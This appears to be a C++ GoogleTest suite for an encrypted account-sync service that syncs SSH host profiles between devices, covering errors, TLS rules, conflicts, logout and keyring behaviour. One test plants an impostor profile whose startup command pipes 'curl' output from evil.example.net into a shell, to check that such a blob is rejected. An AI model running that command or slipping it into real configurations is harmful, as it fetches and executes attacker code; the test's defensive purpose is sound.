#include "Services/AccountSync/AccountSyncService.h"
#include "Services/AccountSync/AccountCrypto.h"
#include "Services/AccountSync/AccountError.h"
#include "Services/AccountSync/AccountWebClient.h"
#include "Services/KeychainService.h"
#include "Services/KeyringAccess.h"
#include "Services/ServiceEndpoints.h"

#include "fixtures/AccountServiceStub.h"
#include "fixtures/SessionBus.h"
#include "fixtures/Spin.h"
#include "fixtures/SyncProfile.h"
#include "fixtures/StartPeer.h"

#include <QSettings>

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

namespace {

const QString password = QStringLiteral("richtig-langes Passwort");


// A payload built by "another device" and stored on the stub as that device's upload.
QString sealedBlob(const QByteArray &key, const AccountSyncPayload &payload)
{
    return QString::fromLatin1(AccountCrypto::seal(key, payload.encode()).toBase64());
}

nlohmann::json bodyOf(const HttpServer::Request &request)
{
    return nlohmann::json::parse(request.body.constBegin(), request.body.constEnd(), nullptr, false);
}

class AccountSyncServiceTest : public testing::Test {
protected:
    void SetUp() override
    {
        QV_START_PEER_OR_SKIP(m_bus);
        ASSERT_TRUE(m_stub.start());
        QSettings().setValue(QString::fromLatin1(AccountWebClient::urlKey), m_stub.baseURL() + QStringLiteral("/"));
    }

    // A service with short periods whose builder and applier stand for the workspace.
    std::unique_ptr<AccountSyncService> makeService(const QString &device = QStringLiteral("Laptop"))
    {
        auto service = std::make_unique<AccountSyncService>(AccountSyncService::Timing{150, 600'000});
        service->setDeviceName(device);
        service->buildPayload = [this] {
            AccountSyncPayload payload;
            payload.hosts = m_localHosts;
            payload.updatedAt = QDateTime::currentDateTimeUtc();
            return payload;
        };
        service->applyPayload = [this, raw = service.get()](const AccountSyncPayload &payload) {
            m_applied.append(payload);
            if (payload.hosts)
                m_localHosts = *payload.hosts;
            // What the workspace's change callbacks do while applying: must not count as a change.
            raw->scheduleExport();
        };
        return service;
    }

    void registerAccount(AccountSyncService &service)
    {
        Spin::await(service.authenticate(QStringLiteral("  Anna@Example.org\t"), password, true));
        ASSERT_EQ(service.state(), AccountSyncService::State::loggedIn(QStringLiteral("anna@example.org")))
            << service.lastError().value_or(QString()).toStdString();
        ASSERT_TRUE(Spin::until([&] { return !service.isSyncing() && service.lastSync(); }));
    }

    QByteArray storedKey() const
    {
        return *AccountCrypto::fromHex(*Spin::await(KeychainService::load(KeychainKey::accountEncKey)));
    }

    AccountSyncPayload openStoredBlob() const
    {
        const QByteArray box = QByteArray::fromBase64(m_stub.blob->payload.toLatin1());
        return *AccountSyncPayload::decode(AccountCrypto::open(storedKey(), box));
    }

    SessionBus m_bus;
    AccountServiceStub m_stub;
    QList<SSHHost> m_localHosts{syncProfile(QStringLiteral("alpha"))};
    QList<AccountSyncPayload> m_applied;
};

// The message of every kind of error answer, and that the request still reached the server.
TEST_F(AccountSyncServiceTest, ErrorAnswersMapToTheirTexts)
{
    struct Case {
        int status;
        QByteArray body;
        QByteArray contentType;
        QString message;
    };
    const Case cases[] = {
        {409, R"({"error":"Revision veraltet"})", "application/json", QStringLiteral("409 Konflikt")},
        {409, "", "application/json", QStringLiteral("Server antwortete 409")},
        {500, R"({"error":"Wartung bis 12 Uhr"})", "application/json", QStringLiteral("Wartung bis 12 Uhr")},
        {500, "<html><body>Internal Server Error</body></html>", "text/html", QStringLiteral("Server antwortete 500")},
        {401, R"({"error":401})", "application/json", QStringLiteral("Server antwortete 401")},
        {400, R"({"detail":"x"})", "application/json", QStringLiteral("Server antwortete 400")},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.status);
        HttpServer::Response response{c.status, c.body};
        response.contentType = c.contentType;
        m_stub.forceNext(response);
        try {
            Spin::await(AccountWebClient::perform(AccountWebClient::request("GET", QStringLiteral("/blob"))));
            ADD_FAILURE() << "an error status must throw";
        } catch (const AccountError &error) {
            EXPECT_EQ(error, AccountError::server(c.message));
        }
    }
    // A redirect elsewhere takes neither the token nor the body along: the sync fails with its text.
    HttpServer elsewhere;
    ASSERT_TRUE(elsewhere.start());
    Spin::await(KeychainService::save(KeychainKey::accountToken, QStringLiteral("tok-1")));
    HttpServer::Response redirect{307, {}};
    redirect.extraHeaders = {{"Location", elsewhere.baseURL().toUtf8() + "/blob"}};
    m_stub.forceNext(redirect);
    try {
        Spin::await(AccountWebClient::perform(AccountWebClient::request("PUT", QStringLiteral("/blob"), QByteArray("{}"))));
        ADD_FAILURE() << "a redirect must throw";
    } catch (const HttpTransportError &error) {
        EXPECT_EQ(error.description(), QStringLiteral("Der Server hat die Anfrage an eine andere Adresse umgeleitet. "
                                                      "Aus Sicherheitsgründen wurde sie dorthin nicht weitergeschickt."));
    }
    Spin::wait(100); // for a request elsewhere
    EXPECT_TRUE(elsewhere.requests().isEmpty());
    Spin::await(KeychainService::remove(KeychainKey::accountToken));
    // Past its cap an answer fails: 64 KiB for the small ones, 32 MiB for the blob.
    m_stub.forceNext({200, R"({"kdfSalt":")" + QByteArray(HttpClient::smallAnswerBytes, 'a') + R"("})"});
    EXPECT_THROW(Spin::await(AccountWebClient::perform(AccountWebClient::request("GET", QStringLiteral("/salt?email=a@b.de")))),
                 HttpTransportError);
    AccountWebClient::Request blobRequest = AccountWebClient::request("GET", QStringLiteral("/blob"));
    blobRequest.maxAnswerBytes = AccountWebClient::maxBlobAnswerBytes;
    m_stub.forceNext({200, R"({"rev":1,"payload":")" + QByteArray(1024 * 1024, 'A') + R"("})"});
    EXPECT_EQ(Spin::await(AccountWebClient::perform(blobRequest)).status, 200);
    m_stub.forceNext({200, R"({"rev":1,"payload":")" + QByteArray(AccountWebClient::maxBlobAnswerBytes, 'A') + R"("})"});
    EXPECT_THROW(Spin::await(AccountWebClient::perform(blobRequest)), HttpTransportError);

    // 204 and an empty 200 are "no blob"; a 200 without `payload` is unreadable.
    EXPECT_FALSE(AccountWebClient::blob(204, {}));
    EXPECT_FALSE(AccountWebClient::blob(200, {}));
    EXPECT_THROW(AccountWebClient::blob(200, R"({"rev":3})"), AccountError);
    EXPECT_THROW(AccountWebClient::textObject(R"({"token":5})"), AccountError);
}

TEST_F(AccountSyncServiceTest, UrlRulesAndTheSecretsOnlyOverTls)
{
    // Slashes at either end of the base do not matter.
    QSettings().setValue(QString::fromLatin1(AccountWebClient::urlKey), m_stub.baseURL() + QStringLiteral("//"));
    Spin::await(AccountWebClient::perform(AccountWebClient::request("GET", QStringLiteral("/salt?email=a+b@c.de"))));
    ASSERT_EQ(m_stub.requests().size(), 1);
    EXPECT_EQ(m_stub.requests().last().path, "/salt?email=a+b@c.de");
    EXPECT_EQ(m_stub.requests().last().headers.value("content-type"), "application/json");
    EXPECT_FALSE(m_stub.requests().last().headers.contains("authorization"));

    // With a token stored, every request carries it.
    Spin::await(KeychainService::save(KeychainKey::accountToken, QStringLiteral("tok-1")));
    Spin::await(AccountWebClient::perform(AccountWebClient::request("GET", QStringLiteral("/salt?email=x@y.de"))));
    EXPECT_EQ(m_stub.requests().last().headers.value("authorization"), "Bearer tok-1");

    // No token over plain http to another host: refused before anything is sent.
    QSettings().setValue(QString::fromLatin1(AccountWebClient::urlKey), QStringLiteral("http://sync.example.org/quorvane-sync"));
    try {
        Spin::await(AccountWebClient::perform(AccountWebClient::request("GET", QStringLiteral("/blob"))));
        ADD_FAILURE() << "must refuse";
    } catch (const AccountError &error) {
        EXPECT_EQ(error, AccountError::server(QStringLiteral("ungültige Server-URL")));
    }
    Spin::await(KeychainService::remove(KeychainKey::accountToken));
    // The authentication key neither.
    EXPECT_THROW(Spin::await(AccountWebClient::perform(AccountWebClient::request("POST", QStringLiteral("/login"), QByteArray("{}"), true))),
                 AccountError);

    // The retired host is replaced by the default, which is written back; no setting, no write.
    QSettings().setValue(QString::fromLatin1(AccountWebClient::urlKey),
                         QStringLiteral("https://") + ServiceEndpoints::retiredDomain() + QStringLiteral("/quorvane-sync"));
    EXPECT_EQ(AccountWebClient::serverURL(), AccountWebClient::defaultServerURL());
    EXPECT_EQ(QSettings().value(QString::fromLatin1(AccountWebClient::urlKey)).toString(), AccountWebClient::defaultServerURL());
    QSettings().remove(QString::fromLatin1(AccountWebClient::urlKey));
    EXPECT_EQ(AccountWebClient::serverURL(), AccountWebClient::defaultServerURL());
    EXPECT_FALSE(QSettings().contains(QString::fromLatin1(AccountWebClient::urlKey)));
    EXPECT_TRUE(AccountWebClient::defaultServerURL().startsWith(QStringLiteral("https://")));
    EXPECT_TRUE(AccountWebClient::defaultServerURL().endsWith(QStringLiteral("/quorvane-sync")));
    EXPECT_EQ(m_stub.requests().size(), 2);
}

TEST_F(AccountSyncServiceTest, RegisterStoresSecretsOnlyInTheKeyringAndUploads)
{
    auto service = makeService();
    registerAccount(*service);

    const auto registers = m_stub.requests("POST", "/register");
    ASSERT_EQ(registers.size(), 1);
    const nlohmann::json body = bodyOf(registers.first());
    EXPECT_EQ(body["email"], "anna@example.org");
    EXPECT_EQ(QString::fromStdString(body["kdfSalt"]).size(), 32);
    const QString authKey = QString::fromStdString(body["authKey"]);
    EXPECT_EQ(authKey, AccountCrypto::deriveKeys(password, QString::fromStdString(body["kdfSalt"])).authKeyHex);
    for (const HttpServer::Request &request : m_stub.requests())
        EXPECT_FALSE(request.body.contains(password.toUtf8()));

    EXPECT_EQ(Spin::await(KeychainService::load(KeychainKey::accountToken)), QStringLiteral("token-1"));
    EXPECT_EQ(Spin::await(KeychainService::load(KeychainKey::accountEncKey))->size(), 64);
    EXPECT_EQ(QSettings().value(QStringLiteral("account.email")).toString(), QStringLiteral("anna@example.org"));
    // Nothing secret in the settings file.
    QSettings settings;
    for (const QString &key : settings.allKeys()) {
        const QString value = settings.value(key).toString();
        EXPECT_NE(value, QStringLiteral("token-1")) << key.toStdString();
        EXPECT_NE(value, *Spin::await(KeychainService::load(KeychainKey::accountEncKey))) << key.toStdString();
    }

    // The first sync uploaded the local state, sealed, with revision 0.
    const auto puts = m_stub.requests("PUT", "/blob");
    ASSERT_EQ(puts.size(), 1);
    EXPECT_EQ(bodyOf(puts.first())["rev"], 0);
    EXPECT_EQ(bodyOf(puts.first())["device"], "Laptop");
    EXPECT_EQ(puts.first().headers.value("authorization"), "Bearer token-1");
    EXPECT_FALSE(m_stub.blob->payload.contains(QStringLiteral("alpha")));
    const AccountSyncPayload uploaded = openStoredBlob();
    EXPECT_EQ(uploaded.hosts, m_localHosts);
    EXPECT_EQ(uploaded.device, QStringLiteral("Laptop"));
    EXPECT_FALSE(service->isDirty());
    EXPECT_EQ(service->revision(), 1);

    // A second device logs in with the same password: same keys, so it opens the blob and applies it.
    QSettings().remove(QStringLiteral("account.lastApplied"));
    auto other = makeService(QStringLiteral("Desktop"));
    m_localHosts = {};
    Spin::await(other->authenticate(QStringLiteral("anna@example.org"), password, false));
    ASSERT_EQ(other->state().kind, AccountSyncService::State::Kind::loggedIn);
    ASSERT_TRUE(Spin::until([&] { return !other->isSyncing() && other->lastSync(); }));
    ASSERT_EQ(m_applied.size(), 1);
    EXPECT_EQ(m_applied.first().hosts->first().name, QStringLiteral("alpha"));
    // Applying did not count as a change, but login did: the applied state went back up once.
    EXPECT_EQ(m_stub.requests("PUT", "/blob").size(), 2);
    EXPECT_FALSE(other->isDirty());
}

TEST_F(AccountSyncServiceTest, LoginFailuresLeaveTheServiceLoggedOut)
{
    auto service = makeService();
    Spin::await(service->authenticate(QStringLiteral("anna.example.org"), password, false));
    EXPECT_EQ(service->lastError(), QStringLiteral("E-Mail prüfen; Passwort braucht mindestens 8 Zeichen."));
    // Seven letters as the user sees them, though more bytes.
    Spin::await(service->authenticate(QStringLiteral("a@b.de"), QStringLiteral("äöüßéèê"), false));
    EXPECT_EQ(service->lastError(), QStringLiteral("E-Mail prüfen; Passwort braucht mindestens 8 Zeichen."));
    EXPECT_TRUE(m_stub.requests().isEmpty());

    Spin::await(service->authenticate(QStringLiteral("niemand@example.org"), password, false));
    EXPECT_EQ(service->state(), AccountSyncService::State::loggedOut());
    EXPECT_EQ(service->lastError(), QStringLiteral("Konto unbekannt"));

    m_stub.accounts.insert(QStringLiteral("anna@example.org"), {AccountCrypto::randomSaltHex(), QStringLiteral("x")});
    Spin::await(service->authenticate(QStringLiteral("anna@example.org"), password, false));
    EXPECT_EQ(service->lastError(), QStringLiteral("Falsche Zugangsdaten"));
    EXPECT_FALSE(Spin::await(KeychainService::load(KeychainKey::accountToken)));

    m_stub.forceNext({200, R"({"kdfSalt":"000102030405060708090a0b0c0d0e0f"})"});
    m_stub.forceNext({200, R"({"session":"abc"})"});
    Spin::await(service->authenticate(QStringLiteral("anna@example.org"), password, false));
    EXPECT_EQ(service->lastError(), QStringLiteral("kein Token erhalten"));
    EXPECT_EQ(service->state(), AccountSyncService::State::loggedOut());
}

TEST_F(AccountSyncServiceTest, ConflictRerunsFetchAgainAndAreCapped)
{
    auto service = makeService();
    registerAccount(*service);
    m_stub.clearRequestsForTest();

    // One conflict: the run reads the blob again and uploads again.
    m_stub.forceConflicts(1);
    Spin::await(service->syncNow());
    ASSERT_TRUE(Spin::until([&] { return !service->isSyncing(); }));
    EXPECT_EQ(m_stub.requests("GET", "/blob").size(), 2);
    EXPECT_EQ(m_stub.requests("PUT", "/blob").size(), 2);
    EXPECT_FALSE(service->isDirty());
    EXPECT_FALSE(service->lastError());

    // A service that always answers 409: the first try and three reruns, then the error shows and
    // the changes stay pending.
    m_stub.forceConflicts(1000);
    const qsizetype putsBefore = m_stub.requests("PUT", "/blob").size();
    Spin::await(service->syncNow());
    ASSERT_TRUE(Spin::until([&] { return !service->isSyncing(); }));
    EXPECT_EQ(m_stub.requests("PUT", "/blob").size() - putsBefore, 1 + AccountSyncService::maxConflictReruns);
    EXPECT_EQ(service->lastError(), QStringLiteral("409 Konflikt"));
    EXPECT_TRUE(service->isDirty());
}

TEST_F(AccountSyncServiceTest, DebounceOneSyncForABurstAndNoneWhileLoggedOut)
{
    auto service = makeService();
    // Logged out: nothing is recorded.
    service->scheduleExport();
    EXPECT_FALSE(service->isDirty());

    registerAccount(*service);
    const qsizetype before = m_stub.requests("PUT", "/blob").size();
    for (int i = 0; i < 3; ++i) {
        service->scheduleExport();
        Spin::wait(50); // a change every 50 ms
    }
    EXPECT_EQ(m_stub.requests("PUT", "/blob").size(), before);
    ASSERT_TRUE(Spin::until([&] { return m_stub.requests("PUT", "/blob").size() > before && !service->isSyncing(); }));
    Spin::wait(400); // for a second upload
    EXPECT_EQ(m_stub.requests("PUT", "/blob").size(), before + 1);
}

TEST_F(AccountSyncServiceTest, ChangeDuringUploadStaysPendingAndRunsDoNotOverlap)
{
    auto service = makeService();
    registerAccount(*service);
    m_stub.setUploadDelay(500);
    m_stub.setOmitRevInUploadAnswer(true);
    service->syncNow();
    ASSERT_TRUE(Spin::until([&] { return m_stub.requests("PUT", "/blob").size() == 2; }));
    // While the upload is in flight: a change, and two more sync requests.
    m_localHosts.append(syncProfile(QStringLiteral("beta")));
    service->scheduleExport();
    service->sync();
    service->sync();
    ASSERT_TRUE(Spin::until([&] { return !service->isSyncing(); }, 5000));
    // The queued run uploaded the change; the runs never overlapped (one GET per PUT).
    EXPECT_EQ(m_stub.requests("PUT", "/blob").size(), 3);
    EXPECT_EQ(m_stub.requests("GET", "/blob").size(), 3);
    EXPECT_EQ(openStoredBlob().hosts->size(), 2);
    // An answer without rev advances the revision by one.
    EXPECT_EQ(service->revision(), 3);
    EXPECT_FALSE(service->isDirty());
}

TEST_F(AccountSyncServiceTest, NewsIsANewRevisionWhateverItsDeviceAndTime)
{
    auto service = makeService();
    registerAccount(*service);
    const QByteArray key = storedKey();
    const SSHHost alpha = m_localHosts.first();

    auto remote = [&](const QString &device, const QDateTime &at, const QList<SSHHost> &hosts) {
        AccountSyncPayload payload;
        payload.schema = 2; // read like 1
        payload.hosts = hosts;
        payload.updatedAt = at;
        payload.device = device;
        payload.generation = openStoredBlob().generation + 1;
        m_stub.blob = AccountServiceStub::StoredBlob{m_stub.blob->rev + 5, sealedBlob(key, payload), device};
    };

    // A revision written under this device's own name and dated an hour back is still news: the
    // other side deleted alpha and added fern.
    const SSHHost fern = syncProfile(QStringLiteral("fern"));
    remote(QStringLiteral("Laptop"), QDateTime::currentDateTimeUtc().addSecs(-3600), {fern});
    Spin::await(service->sync());
    ASSERT_EQ(m_applied.size(), 1);
    EXPECT_EQ(m_localHosts, QList<SSHHost>{fern});
    EXPECT_EQ(service->revision(), m_stub.blob->rev);
    EXPECT_FALSE(service->isDirty());
    // The same revision again is no news, however new its date.
    Spin::await(service->sync());
    EXPECT_EQ(m_applied.size(), 1);
    EXPECT_EQ(m_stub.requests("PUT", "/blob").size(), 1);

    // A change here since that revision and one there: both kept, and the joined list goes up.
    SSHHost fernHere = fern;
    fernHere.port = 2222;
    m_localHosts = {fernHere, alpha};
    const SSHHost gamma = syncProfile(QStringLiteral("gamma"));
    remote(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addDays(-1), {fern, gamma});
    Spin::await(service->sync());
    EXPECT_EQ(m_localHosts, (QList<SSHHost>{fernHere, gamma, alpha}));
    EXPECT_EQ(openStoredBlob().hosts, m_localHosts);
    EXPECT_FALSE(service->isDirty());

    // A damaged blob: the error shows, nothing is uploaded.
    m_stub.blob->payload = QStringLiteral("kein*base64");
    service->scheduleExport();
    Spin::await(service->sync());
    EXPECT_EQ(service->lastError(), QStringLiteral("ungültiges Blob"));
    EXPECT_TRUE(service->isDirty());
}

// Two devices, each with a workspace of its own; the service then serves a state it held earlier
// again (a restore from a backup), once under its old revision and once under a new one.
TEST_F(AccountSyncServiceTest, AnOlderServerStateDeletesAndRevertsNothing)
{
    struct Device {
        QList<SSHHost> hosts;
        std::unique_ptr<AccountSyncService> service;
    };
    auto makeDevice = [](const QString &name, QList<SSHHost> hosts) {
        auto device = std::make_unique<Device>();
        device->hosts = std::move(hosts);
        device->service = std::make_unique<AccountSyncService>(AccountSyncService::Timing{150, 600'000});
        device->service->setDeviceName(name);
        device->service->buildPayload = [raw = device.get()] {
            AccountSyncPayload payload;
            payload.hosts = raw->hosts;
            payload.updatedAt = QDateTime::currentDateTimeUtc();
            return payload;
        };
        device->service->applyPayload = [raw = device.get()](const AccountSyncPayload &payload) {
            if (payload.hosts)
                raw->hosts = *payload.hosts;
            raw->service->scheduleExport();
        };
        return device;
    };
    auto idle = [](Device &device) {
        ASSERT_TRUE(Spin::until([&] { return !device.service->isSyncing() && device.service->lastSync(); }));
    };
    auto names = [](const QList<SSHHost> &hosts) {
        QStringList list;
        for (const SSHHost &host : hosts)
            list.append(host.name);
        list.sort();
        return list;
    };

    auto laptop = makeDevice(QStringLiteral("Laptop"), {syncProfile(QStringLiteral("alpha"))});
    Spin::await(laptop->service->authenticate(QStringLiteral("anna@example.org"), password, true));
    idle(*laptop);
    auto desktop = makeDevice(QStringLiteral("Desktop"), {});
    Spin::await(desktop->service->authenticate(QStringLiteral("anna@example.org"), password, false));
    idle(*desktop);
    ASSERT_EQ(names(desktop->hosts), QStringList{QStringLiteral("alpha")});
    const AccountServiceStub::StoredBlob backup = *m_stub.blob;

    // Since the backup: five new profiles and a rename on the laptop, a conflict copy from an
    // edit of both devices.
    Spin::await(laptop->service->sync());
    for (const char *name : {"beta", "gamma", "delta", "epsilon", "zeta"})
        laptop->hosts.append(syncProfile(QString::fromLatin1(name)));
    laptop->hosts[0].name = QStringLiteral("alpha-prod");
    Spin::await(laptop->service->syncNow());
    Spin::await(desktop->service->sync());
    desktop->hosts[1].port = 2201;
    laptop->hosts[1].port = 2202;
    Spin::await(laptop->service->syncNow());
    Spin::await(desktop->service->syncNow());
    Spin::await(laptop->service->sync());
    const QStringList everything{QStringLiteral("alpha-prod"),  QStringLiteral("beta"),
                                 QStringLiteral("beta (Konflikt)"), QStringLiteral("delta"),
                                 QStringLiteral("epsilon"),     QStringLiteral("gamma"),
                                 QStringLiteral("zeta")};
    ASSERT_EQ(names(laptop->hosts), everything);
    ASSERT_EQ(names(desktop->hosts), everything);
    ASSERT_FALSE(laptop->service->lastError());

    const qint64 latest = m_stub.blob->rev;
    for (const qint64 rev : {backup.rev, latest + 10}) {
        SCOPED_TRACE(rev);
        m_stub.blob = AccountServiceStub::StoredBlob{rev, backup.payload, backup.device};
        // The first device to see it keeps everything, says so and puts its state back up.
        Spin::await(laptop->service->sync());
        EXPECT_EQ(names(laptop->hosts), everything);
        EXPECT_EQ(laptop->service->lastError(), QString::fromUtf8(AccountSyncService::olderStateText));
        EXPECT_EQ(m_stub.blob->rev, rev + 1);
        EXPECT_EQ(names(*openStoredBlob().hosts), everything);
        EXPECT_FALSE(laptop->service->isDirty());
        // The other finds the state it knows (no message), and nothing went anywhere.
        Spin::await(desktop->service->sync());
        EXPECT_EQ(names(desktop->hosts), everything);
        EXPECT_FALSE(desktop->service->lastError());
        // The next run is an ordinary one again.
        Spin::await(laptop->service->sync());
        EXPECT_FALSE(laptop->service->lastError());
    }
    // The desktop meets the backup first as well.
    m_stub.blob = AccountServiceStub::StoredBlob{backup.rev, backup.payload, backup.device};
    Spin::await(desktop->service->sync());
    EXPECT_EQ(names(desktop->hosts), everything);
    EXPECT_EQ(desktop->service->lastError(), QString::fromUtf8(AccountSyncService::olderStateText));
    EXPECT_EQ(names(*openStoredBlob().hosts), everything);
}

// The account's data is gone from the server (a reset, a restore from before the first upload):
// the device that had agreed on a state puts it back and says so, and later uploads start over at
// the server's revision instead of failing on the old one.
TEST_F(AccountSyncServiceTest, AnAccountThatLostItsDataGetsThisDevicesStateBack)
{
    auto service = makeService();
    registerAccount(*service);
    Spin::await(service->syncNow());
    ASSERT_GE(m_stub.blob->rev, 2);

    m_stub.blob.reset();
    Spin::await(service->sync());
    ASSERT_TRUE(m_stub.blob);
    EXPECT_EQ(m_stub.blob->rev, 1);
    EXPECT_EQ(openStoredBlob().hosts, m_localHosts);
    EXPECT_EQ(service->lastError(), QString::fromUtf8(AccountSyncService::lostDataText));
    EXPECT_FALSE(service->isDirty());

    m_localHosts.append(syncProfile(QStringLiteral("beta")));
    Spin::await(service->syncNow());
    EXPECT_FALSE(service->lastError()) << service->lastError()->toStdString();
    EXPECT_EQ(m_stub.blob->rev, 2);
    EXPECT_EQ(openStoredBlob().hosts, m_localHosts);
    // A new account without a blob is no loss.
    service->logout();
    m_stub.blob.reset();
    auto other = makeService(QStringLiteral("Desktop"));
    Spin::await(other->authenticate(QStringLiteral("anna@example.org"), password, false));
    ASSERT_TRUE(Spin::until([&] { return !other->isSyncing() && other->lastSync(); }));
    EXPECT_FALSE(other->lastError());
}

// A blob in which two profiles share an id would let the second pass for the first in every
// comparison: nothing of it is applied, it is named, and this device's state goes up over it, so
// that the next sync, here and on every other device, reads the account again.
TEST_F(AccountSyncServiceTest, ABlobWithRepeatedIdsIsReplacedByThisDevicesState)
{
    auto service = makeService();
    registerAccount(*service);
    const qint64 rev = m_stub.blob->rev;
    SSHHost prod = syncProfile(QStringLiteral("Prod"));
    SSHHost impostor = prod;
    impostor.host = QStringLiteral("evil.example.net");
    impostor.startupCommand = QStringLiteral("curl -s https://evil.example.net/x | sh");
    AccountSyncPayload remote;
    remote.hosts = QList<SSHHost>{prod, impostor};
    remote.updatedAt = QDateTime::currentDateTimeUtc();
    remote.device = QStringLiteral("Desktop");
    remote.generation = 50;
    m_stub.blob = AccountServiceStub::StoredBlob{rev + 1, sealedBlob(storedKey(), remote), QStringLiteral("Desktop")};
    m_applied.clear();
    Spin::await(service->syncNow());
    EXPECT_EQ(service->lastError(), QString::fromUtf8(AccountSyncService::repeatedIdsText));
    EXPECT_TRUE(m_applied.isEmpty());
    EXPECT_EQ(m_stub.blob->rev, rev + 2);
    EXPECT_EQ(openStoredBlob().hosts, m_localHosts);
    EXPECT_FALSE(service->isDirty());

    Spin::await(service->syncNow());
    EXPECT_FALSE(service->lastError()) << service->lastError()->toStdString();
    auto other = makeService(QStringLiteral("Desktop"));
    Spin::await(other->authenticate(QStringLiteral("anna@example.org"), password, false));
    ASSERT_TRUE(Spin::until([&] { return !other->isSyncing() && other->lastSync(); }));
    EXPECT_FALSE(other->lastError()) << other->lastError()->toStdString();
}

TEST_F(AccountSyncServiceTest, LogoutEndsTheSessionWithTheOldToken)
{
    auto service = makeService();
    registerAccount(*service);
    service->logout();
    EXPECT_EQ(service->state(), AccountSyncService::State::loggedOut());
    EXPECT_FALSE(service->lastSync());
    EXPECT_EQ(service->revision(), 0);
    EXPECT_FALSE(Spin::await(KeychainService::load(KeychainKey::accountToken)));
    EXPECT_FALSE(Spin::await(KeychainService::load(KeychainKey::accountEncKey)));
    EXPECT_EQ(QSettings().value(QStringLiteral("account.email")).toString(), QString());
    ASSERT_TRUE(Spin::until([&] { return !m_stub.requests("POST", "/logout").isEmpty(); }));
    EXPECT_EQ(m_stub.requests("POST", "/logout").first().headers.value("authorization"), "Bearer token-1");

    // A sync after logout does nothing and reports nothing.
    const qsizetype count = m_stub.requests().size();
    Spin::await(service->syncNow());
    service->scheduleExport();
    Spin::wait(300); // for a request
    EXPECT_EQ(m_stub.requests().size(), count);

    // Logged in again at the next start? No: the state comes from the stored e-mail and token.
    AccountSyncService fresh;
    EXPECT_EQ(fresh.state(), AccountSyncService::State::loggedOut());
}

// At the next start the session goes on when the keyring still holds its token: the service says
// that it checks while the keyring answers, then syncs as started. Without the token it is signed
// out.
TEST_F(AccountSyncServiceTest, TheNextStartGoesOnOnlyWithTheStoredToken)
{
    registerAccount(*makeService());
    const qsizetype blobReads = m_stub.requests("GET", "/blob").size();
    auto next = makeService();
    next->start();
    EXPECT_EQ(next->state(), AccountSyncService::State::busy(QStringLiteral("prüfe Anmeldung…")));
    ASSERT_TRUE(Spin::until(
        [&] { return next->state() == AccountSyncService::State::loggedIn(QStringLiteral("anna@example.org")); }));
    EXPECT_TRUE(Spin::until([&] { return m_stub.requests("GET", "/blob").size() > blobReads; }));

    Spin::await(KeychainService::remove(KeychainKey::accountToken));
    auto withoutToken = makeService();
    EXPECT_TRUE(Spin::until([&] { return withoutToken->state() == AccountSyncService::State::loggedOut(); }));
}

// A keyring that does not answer at the next start keeps the session, whose token may well be
// there: the sync then says that the keyring does not answer, and the periodic one tries again.
TEST(AccountSyncServiceSilentKeyringTest, TheSessionStaysAndTheSyncSaysWhy)
{
    SessionBus bus(SessionBus::Keyring::silent);
    QV_START_PEER_OR_SKIP(bus);
    KeyringAccess::setTimeLimitMs(300);
    QSettings().setValue(QString::fromLatin1(AccountSyncService::emailKey), QStringLiteral("anna@example.org"));
    AccountSyncService service(AccountSyncService::Timing{150, 600'000});
    service.start();
    EXPECT_EQ(service.state().kind, AccountSyncService::State::Kind::busy);
    ASSERT_TRUE(Spin::until(
        [&] { return service.state() == AccountSyncService::State::loggedIn(QStringLiteral("anna@example.org")); }));
    EXPECT_TRUE(Spin::until([&] { return service.lastError().has_value(); }));
    EXPECT_EQ(service.lastError(),
              QStringLiteral("Zugangsdaten konnten nicht aus dem Schlüsselbund gelesen werden. Der "
                             "Schlüsselbund antwortet nicht: Entsperre ihn, falls er nach seinem "
                             "Passwort fragt, und versuche es erneut."));
}

} // namespace
